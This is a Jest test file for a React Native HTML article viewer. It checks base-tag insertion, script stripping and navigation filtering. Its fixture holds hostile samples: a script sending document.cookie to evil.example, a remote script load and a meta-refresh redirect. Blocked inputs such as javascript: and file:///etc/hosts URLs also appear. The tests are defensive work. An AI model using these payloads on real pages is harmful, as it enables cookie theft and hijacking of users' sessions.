import React from 'react';
import { render, screen } from '@testing-library/react-native';
import { withBase } from './html_view.web';
import { HtmlView } from './html_view';
import { inertHtml } from './html_text';

describe('browser frame document', () => {
  it.each([
    ['<html><head><meta x></head><body></body></html>', 'http://w/', '<html><head><base href="http://w/"><meta x></head><body></body></html>'],
    ['<p>no head</p>', 'http://w/', '<base href="http://w/"><p>no head</p>'],
    ['<p>x</p>', '', '<p>x</p>'],
    ['<head></head>', 'http://w/?a="b"&c', '<head><base href="http://w/?a=&quot;b&quot;&amp;c"></head>'],
  ])('%p with base %p', (html, base, out) => {
    expect(withBase(html, base)).toBe(out);
  });
});

describe('phone article view', () => {
  const BASE = 'https://w.example/';
  const BODY = [
    '<p>正文<img src="pic/1.png"></p>',
    '<script>fetch("https://evil.example/?"+document.cookie)</script>',
    '<SCRIPT src="https://evil.example/x.js"></SCRIPT>',
    '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
    '<a href="https://h5.example/more">更多</a>',
  ].join('');

  function open(onOpenLink = jest.fn()) {
    render(<HtmlView html={BODY} baseUrl={BASE} testID="article" onOpenLink={onOpenLink} />);
    return { view: screen.getByTestId('article').props, onOpenLink };
  }

  it('runs no scripts: they are off and gone from the text; pictures and links stay', () => {
    const { view } = open();
    expect(view.javaScriptEnabled).toBe(false);
    expect(view.source.baseUrl).toBe(BASE);
    expect(view.source.html).not.toMatch(/script|refresh|evil/i);
    expect(view.source.html).toContain('<img src="pic/1.png">');
    expect(view.source.html).toContain('<a href="https://h5.example/more">更多</a>');
  });

  it.each([
    // address, top frame, stays in the view, handed to the opener
    [BASE, true, true, false],
    [`${BASE}#part2`, true, true, false],
    ['about:blank', true, true, false],
    ['https://h5.example/more', true, false, true],
    ['javascript:alert(1)', true, false, true],
    ['https://video.example/embed/1', false, true, false],
    ['data:text/html,<script>1</script>', false, false, false],
    ['file:///etc/hosts', false, false, false],
  ])('%s (top frame %p): stays %p, handed to the opener %p', (url, isTopFrame, stays, handed) => {
    const { view, onOpenLink } = open();
    expect(view.onShouldStartLoadWithRequest({ url, isTopFrame })).toBe(stays);
    expect(onOpenLink.mock.calls).toEqual(handed ? [[url]] : []);
  });
});

describe('inert article text', () => {
  it.each([
    ['<p>a</p><script>x()</script><p>b</p>', '<p>a</p><p>b</p>'],
    ['<p>a</p><script type="module">x()', '<p>a</p>'],
    ['<script\nsrc="x"></script >ok', 'ok'],
    ['<META HTTP-EQUIV=Refresh CONTENT="0;url=x">ok', 'ok'],
    ['<p>script is a word</p>', '<p>script is a word</p>'],
  ])('%p', (html, out) => expect(inertHtml(html)).toBe(out));
});
